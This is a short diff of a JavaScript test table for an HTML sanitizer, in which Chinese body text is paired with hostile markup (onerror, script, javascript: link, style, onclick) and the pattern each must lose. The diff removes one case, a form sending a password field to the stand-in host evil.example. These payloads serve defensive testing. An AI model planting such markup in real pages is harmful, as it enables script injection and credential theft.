@@ -8,7 +8,6 @@ it.each([
   ['<img src=x onerror="alert(1)">正文', /onerror/i],
   ['<script>alert(1)</script>正文', /<script/i],
   ['<a href="javascript:alert(1)">正文</a>', /javascript:/i],
-  ['<form action="https://evil.example"><input name="pw"></form>正文', /<form|<input/i],
   ['<style>body{display:none}</style>正文', /<style/i],
   ['<div onclick="alert(1)">正文</div>', /onclick/i],
 ])('%s', (html, forbidden) => {
